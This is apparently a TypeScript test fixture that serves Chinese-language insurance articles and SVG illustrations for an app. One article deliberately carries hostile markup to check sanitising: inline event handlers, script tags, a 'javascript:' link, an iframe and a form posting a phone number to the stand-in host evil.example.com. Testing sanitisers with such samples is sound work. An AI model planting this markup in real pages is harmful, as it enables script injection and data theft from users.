// Article bodies by article id, as the back end's editor writes them: headings, paragraphs, images,
// links into the app and out of it, and a few bodies that carry hostile markup (event handlers,
// "javascript:" links, script tags) so the app's sanitising is exercised. Ids without a written body
// get one generated from their title and summary.

/** Served by the stub itself, so articles never depend on another host. */
export const articleImage = (name: string) => `/api/static/article-images/${name}.svg`;
/** An address that answers 404: the image fails to load. */
export const brokenImage = '/api/static/article-images/missing-figure.png';

const written: Record<number, string> = {
  2001: `
<h3>一、先看免赔额</h3>
<p>多数百万医疗险的年免赔额是<strong>1万元</strong>，也就是说，一年内自己先承担1万元，超出部分才由保险公司按比例报销。部分产品提供<em>家庭共享免赔额</em>，一家人住院费用可以累计，更容易达到起付线。</p>
<img src="${articleImage('deductible')}" alt="免赔额示意图">
<h3>二、再看续保条件</h3>
<p>续保是医疗险最重要的条款之一。“保证续保”意味着即使产品停售、身体变差，也能按约定续保；而“可续保”只是允许续保，并不保证。</p>
<p>挑选时优先选择<strong>保证续保期长</strong>的产品，例如6年、20年保证续保。</p>
<img src="${articleImage('renewal')}" alt="续保条件对比">
<h3>三、增值服务别忽视</h3>
<ul><li>住院垫付：先治疗，后结算</li><li>重疾绿通：协助预约专家门诊</li><li>院后护理：出院后的上门护理服务</li></ul>
<p>推荐产品：<a href="/h5/product.html?productId=1001">安心保百万医疗险（2026版）</a></p>
<p>延伸阅读：<a href="rurureror://app/look/article/2002">重疾险到底买多少保额才够？</a></p>
<p>更多条款说明可参考<a href="https://www.example.com/insurance/guide">行业协会的投保指南</a>。</p>`,
  2002: `
<h3>保额缺口怎么算</h3>
<p>一般建议重疾险保额覆盖<strong>3到5年的年收入</strong>，用来弥补患病期间的收入损失和康复费用。</p>
<img src="${articleImage('coverage')}" alt="保额计算">
<p>以年收入20万元为例，保额至少应在60万元以上。预算有限时，可以先用定期重疾把保额做高，再逐步补充终身保障。</p>
<blockquote>保额不够，等于保障打了折扣。</blockquote>
<p>想了解医疗险如何搭配？请看<a href="rurureror://app/look/article/2001">百万医疗险怎么选</a>。</p>`,
  // Hostile markup: none of it may run or navigate.
  2003: `
<h3>意外险管意外，医疗险管疾病</h3>
<p onclick="window.__articleScriptRan = 'onclick'">意外险保障的是<strong>外来的、突发的、非本意的、非疾病的</strong>伤害，医疗险则报销因疾病或意外产生的住院费用。</p>
<script>window.__articleScriptRan = 'script';</script>
<img src="${articleImage('compare')}" alt="对比图" onload="window.__articleScriptRan = 'onload'">
<p>两者搭配才能补齐保障缺口。<a href="javascript:window.__articleScriptRan='link'">点击查看对比表</a></p>
<iframe src="https://evil.example.com/frame"></iframe>
<img src="x" onerror="window.__articleScriptRan = 'onerror'" alt="">
<p><a href="rurureror://app/look/article/2004">定期寿险：家庭顶梁柱最该买的一份保险</a></p>
<form action="https://evil.example.com/steal"><input name="mobile" value="13800138000"></form>
<svg><script>window.__articleScriptRan = 'svg';</script></svg>`,
  // One image that never arrives: the body still reports its height and completes.
  2004: `
<h3>为什么说定期寿险适合家庭顶梁柱</h3>
<p>定期寿险在保障期内身故或全残即赔付保额，价格低、杠杆高，适合背着房贷车贷、上有老下有小的家庭支柱。</p>
<img src="${brokenImage}" alt="缺失的配图">
<p>保障期建议覆盖到<strong>退休年龄或房贷还清</strong>，保额覆盖负债加上5到10年的家庭开支。</p>
<img src="${articleImage('family')}" alt="家庭保障">
<p>返回阅读<a href="rurureror://app/look/article/2003">意外险和医疗险有什么区别</a>。</p>`,
  2005: `
<h3>增额终身寿险的三个特点</h3>
<p>第一，保额每年按约定比例递增；第二，现金价值逐年增长，可以减保取现；第三，合同长期锁定，确定性强。</p>
<img src="${articleImage('growth')}" alt="现金价值增长">
<h3>三类人谨慎入手</h3>
<ol><li>短期内需要用钱的人</li><li>保障型保险还没配齐的人</li><li>追求高收益、能承受波动的人</li></ol>
<p>了解更多：<a href="/look/article/2001">百万医疗险怎么选</a></p>`,
};

const paletteNames = ['deductible', 'renewal', 'coverage', 'compare', 'family', 'growth'];

/** The article's body: its written one, else one made from its title and summary. */
export function articleBodyOf(id: number, title: string, description: string): string {
  const own = written[id];
  if (own) return own.trim();
  const image = articleImage(paletteNames[id % paletteNames.length]);
  return [
    `<h3>导读</h3>`,
    `<p>${escapeText(description)}</p>`,
    `<img src="${image}" alt="${escapeText(title)}">`,
    `<h3>要点梳理</h3>`,
    `<p>投保前先想清楚三件事：要保障什么风险、需要多少保额、每年能拿出多少预算。把这三点想明白，再去比较具体产品的条款和价格。</p>`,
    `<p>购买时记得<strong>如实健康告知</strong>，并仔细阅读免责条款、等待期和续保约定，避免理赔时产生纠纷。</p>`,
    `<p>如有疑问，可以在评论区留言，规划师会为你解答。</p>`,
  ].join('\n');
}

function escapeText(text: string): string {
  return text.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;');
}

const illustrations: Record<string, { from: string; to: string; label: string }> = {
  deductible: { from: '#FFE7D6', to: '#FFB38A', label: '免赔额 1万元' },
  renewal: { from: '#E3F0FF', to: '#9CC3FF', label: '保证续保 20年' },
  coverage: { from: '#FDE2E4', to: '#F7A1A8', label: '保额 = 3~5年收入' },
  compare: { from: '#E6F7EF', to: '#9ADBB9', label: '意外险 + 医疗险' },
  family: { from: '#F1E8FF', to: '#C7A8FF', label: '家庭保障' },
  growth: { from: '#FFF6D6', to: '#FFD66B', label: '现金价值稳步增长' },
};

/** A 16:9 illustration for an article image, drawn here. Unknown names answer none. */
export function articleIllustration(name: string): string | undefined {
  const look = illustrations[name];
  if (!look) return undefined;
  return `<svg xmlns="http://www.w3.org/2000/svg" width="640" height="360" viewBox="0 0 640 360">
<defs><linearGradient id="g" x1="0" y1="0" x2="1" y2="1"><stop offset="0" stop-color="${look.from}"/><stop offset="1" stop-color="${look.to}"/></linearGradient></defs>
<rect width="640" height="360" rx="24" fill="url(#g)"/>
<circle cx="520" cy="90" r="60" fill="#ffffff" opacity="0.35"/>
<rect x="64" y="210" width="90" height="90" rx="12" fill="#ffffff" opacity="0.55"/>
<rect x="174" y="170" width="90" height="130" rx="12" fill="#ffffff" opacity="0.7"/>
<rect x="284" y="120" width="90" height="180" rx="12" fill="#ffffff" opacity="0.85"/>
<text x="64" y="92" font-family="sans-serif" font-size="40" font-weight="700" fill="#333333">${look.label}</text>
</svg>`;
}
